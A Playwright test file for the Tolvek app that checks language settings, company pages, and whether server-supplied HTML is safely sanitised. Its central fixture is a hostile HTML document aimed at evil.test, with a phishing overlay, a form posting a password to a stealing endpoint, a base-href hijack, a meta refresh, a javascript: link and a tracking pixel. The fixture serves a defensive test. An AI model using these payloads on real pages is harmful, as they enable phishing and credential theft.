/*
 * Covers pages that work without a login: the settings with their language choice, the company
 * pages, and a document that the server supplies as HTML. The central test serves markup that
 * tries to restyle, cover or navigate the app, and checks that its text stays readable while its
 * links can only open outside. Each test begins with startApp, because openRoute needs a started
 * app. Where links are followed, foreign requests are aborted in the whole browser context and
 * only the attempt is observed.
 */
import type { Page } from '@playwright/test';
import { allowConsoleErrors, artefact, expect, expectAccessible, openRoute, test } from './fixtures';

/**
 * The test hooks appear only once the app's script has run, so they are awaited before any caller
 * goes on to openRoute. The heading then shows that the first page has been drawn.
 */
async function startApp(page: Page) {
  await page.goto('/');
  await page.waitForFunction(() => window.tolvekTestHooks !== undefined);
  await expect(page.getByRole('heading', { name: 'Tolvek' })).toBeVisible();
}

test('a language chosen on the language page changes the open pages at once and stays chosen', async ({
  page,
}) => {
  await startApp(page);
  await openRoute(page, 26);
  await expect(page.getByRole('heading', { name: 'Settings' })).toBeVisible();
  await expectAccessible(page);
  await page.getByRole('button', { name: /^Language/ }).click();
  // aria-current marks the language in use; it has to move from English to Afrikaans with the
  // click.
  await expect(page.getByRole('button', { name: 'English' })).toHaveAttribute('aria-current', 'true');
  await page.getByRole('button', { name: 'Afrikaans' }).click();

  // The language page itself follows at once, and so does the settings page under it.
  await expect(page.getByRole('heading', { name: 'Taal' })).toBeVisible();
  await expect(page.getByRole('button', { name: 'Afrikaans' })).toHaveAttribute('aria-current', 'true');
  await page.getByRole('button', { name: 'Back' }).click();
  await expect(page.getByRole('heading', { name: 'Instellings' })).toBeVisible();
  await expect(page.getByRole('button', { name: /^Taal/ })).toContainText('Afrikaans');
  await page.screenshot({ path: artefact('settings-afrikaans') });

  // Stored: the next start is in Afrikaans too.
  await page.reload();
  // Read on the start page, before the settings are opened again, so the language can only come
  // from what was stored.
  await expect(page.getByRole('button', { name: 'Teken aan/Registreer' })).toBeVisible();
  await openRoute(page, 26);
  await expect(page.getByRole('heading', { name: 'Instellings' })).toBeVisible();
});

/**
 * The elements try different ways out: the style would hide the whole app, the base would redirect
 * relative links, the refresh would navigate by itself, and the first link would lie over
 * everything. The form, image map, SVG link and script link wait for a click. The last image and
 * the link into the app aim at the app's own origin, which a check for foreign hosts alone would
 * let pass. The terms link is an ordinary one, except that its target would replace the whole
 * page.
 */
const hostileDocument = `
<style>body { display: none } h1 { position: fixed; inset: 0; z-index: 99999 }</style>
<base href="https://evil.test/">
<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">
<a href="https://evil.test/phish" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh;
  z-index: 99999; display: block; background-color: red; color: white">Win a prize</a>
<div class="MuiBackdrop-root">Backdrop look-alike</div>
<dialog open>An open dialog</dialog>
<form action="https://evil.test/steal" method="post"><input name="password" value="secret">
  <button type="submit">Log in again</button></form>
<p><a href="javascript:location.assign('https://evil.test/script')">A script link</a></p>
<p><a href="/?moved=1">A link into the app</a></p>
<img alt="map" width="60" height="60" usemap="#m"
  src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==">
<map name="m"><area shape="rect" coords="0,0,60,60" href="https://evil.test/area"></map>
<svg width="120" height="30"><a href="https://evil.test/svg"><text x="0" y="20">An SVG link</text></a></svg>
<img alt="pixel" src="https://evil.test/pixel.gif">
<img alt="own origin" src="/__control/requests?from=document">
<p><a href="https://tolvek.example/terms" target="_top">Our terms</a></p>`;

test('a hostile server document can neither move, cover nor send the app’s page anywhere', async ({
  page,
  context,
  baseURL,
  cspViolations,
}) => {
  // Serves the document in place of the server's answer, so it must be registered before the
  // Privacy Policy button is pressed.
  await page.route('**/app/privacypolicy/**', (route) =>
    route.fulfill({ json: { WasSuccessful: true, Description: hostileDocument } }),
  );
  // Pages opened outside the app go nowhere; their requests are what a test can see of them.
  await context.route(
    (url) => !url.href.startsWith(baseURL!),
    (route) => route.abort(),
  );
  // Requests are sorted by origin and sender. Foreign ones from the app's own page and marked ones
  // to its own origin must not occur; foreign ones from newly opened pages are expected.
  const fromApp: string[] = [];
  const outside: string[] = [];
  const ownOrigin: string[] = [];
  // Listens on the context, because requests of a newly opened page are not reported on the page
  // that opened it.
  context.on('request', (request) => {
    const url = request.url();
    if (url.includes('from=document')) ownOrigin.push(url);
    if (url.startsWith(baseURL!)) return;
    // A page opened outside has no frame yet when its first request goes out.
    let byApp: boolean;
    // frame() throws for such a first request, which is then counted as outside. Otherwise the
    // page that owns the frame decides.
    try {
      byApp = request.frame().page() === page;
    } catch {
      byApp = false;
    }
    (byApp ? fromApp : outside).push(url);
  });

  await startApp(page);
  const start = page.url();
  await openRoute(page, 13);
  await page.getByRole('button', { name: 'Privacy Policy' }).click();
  const prize = page.getByText('Win a prize');
  await expect(prize).toBeVisible();
  await page.screenshot({ path: artefact('hostile-document') });

  // Nothing of the document lies over the page's own app bar.
  const back = (await page.getByRole('button', { name: 'Back' }).boundingBox())!;
  // Asks the browser which element lies at the middle of the Back button. Anything covering it
  // would be found instead and give another label or null; closest climbs from an icon inside the
  // button to the button itself.
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.getAttribute('aria-label') ?? null,
    [back.x + back.width / 2, back.y + back.height / 2],
  );
  expect(onTop).toBe('Back');
  // Takes stock of what is left inside the document's element. The base elements are counted in
  // the whole page, since one anywhere would change how the app's relative addresses resolve.
  const left = await page.evaluate(() => {
    const doc = document.querySelector('[data-testid="html-document"]')!;
    return {
      tags: [
        ...doc.querySelectorAll('style, base, meta, form, input, button, map, area, svg, dialog, iframe'),
      ].map((e) => e.tagName),
      hrefs: doc.querySelectorAll('[href]').length,
      classes: doc.querySelectorAll('[class]').length,
      fixed: [...doc.querySelectorAll<HTMLElement>('*')].filter(
        (e) => getComputedStyle(e).position === 'fixed',
      ).length,
      bases: document.querySelectorAll('base').length,
    };
  });
  // No href is left, yet two of the links below still open, so the app handles those clicks itself
  // and no anchor navigates.
  expect(left).toEqual({ tags: [], hrefs: 0, classes: 0, fixed: 0, bases: 0 });

  // Of these five clicks only Win a prize and Our terms may open anything. The form's button, the
  // script link and the link into the app must do nothing, and neither must the mapped image after
  // them.
  for (const text of ['Win a prize', 'Log in again', 'A script link', 'A link into the app', 'Our terms'])
    await page.getByText(text).click();
  await page.getByRole('img', { name: 'map' }).click();
  // Links have to work from the keyboard too; this opens the terms a second time, which is why
  // their address is expected twice.
  await page.getByText('Our terms').press('Enter');

  // Pages open asynchronously, hence the poll. The prize, the terms by click and the terms by
  // Enter make 3.
  await expect.poll(() => outside.length).toBe(3);
  expect(outside).toEqual([
    'https://evil.test/phish',
    'https://tolvek.example/terms',
    'https://tolvek.example/terms',
  ]);
  expect(fromApp).toEqual([]);
  expect(ownOrigin).toEqual([]);
  expect(page.url()).toBe(start);
  await page.getByRole('button', { name: 'Back' }).click();
  await expect(page.getByRole('heading', { name: 'About' })).toBeVisible();

  // The sanitiser's own parse of the document meets its base address; the policy reports it there,
  // and nothing of it reaches the page.
  allowConsoleErrors(page, /^Setting the document's base URI to 'https:\/\/evil\.test\/' violates/);
  expect(cspViolations).toEqual([expect.stringMatching(/^base-uri blocked https:\/\/evil\.test\//)]);
  // Empties the fixture's own array in place, now that its one expected entry has been compared.
  cspViolations.length = 0;
});

test('the About, About Us and Contact Us pages read well and open the company’s links outside', async ({
  page,
  context,
  baseURL,
}) => {
  // Holds for the popup as well, so the company's website is requested but not loaded.
  await context.route(
    (url) => !url.href.startsWith(baseURL!),
    (route) => route.abort(),
  );
  await startApp(page);
  await openRoute(page, 13);
  await expect(page.getByText('Premium Subscription')).toBeVisible();
  await expectAccessible(page);
  await page.getByRole('button', { name: 'Back' }).click();

  await openRoute(page, 12);
  await expect(page.getByRole('heading', { name: 'Tolvek Security' })).toBeVisible();
  await expectAccessible(page);
  await page.getByRole('button', { name: 'Back' }).click();

  await openRoute(page, 11);
  // The wait starts before the click and is awaited after it; started later, it could miss a popup
  // that opens at once.
  const popup = page.waitForEvent('popup');
  await page.getByRole('button', { name: /^Website/ }).click();
  await popup;
  await expectAccessible(page);
  await page.screenshot({ path: artefact('contact-us') });
});
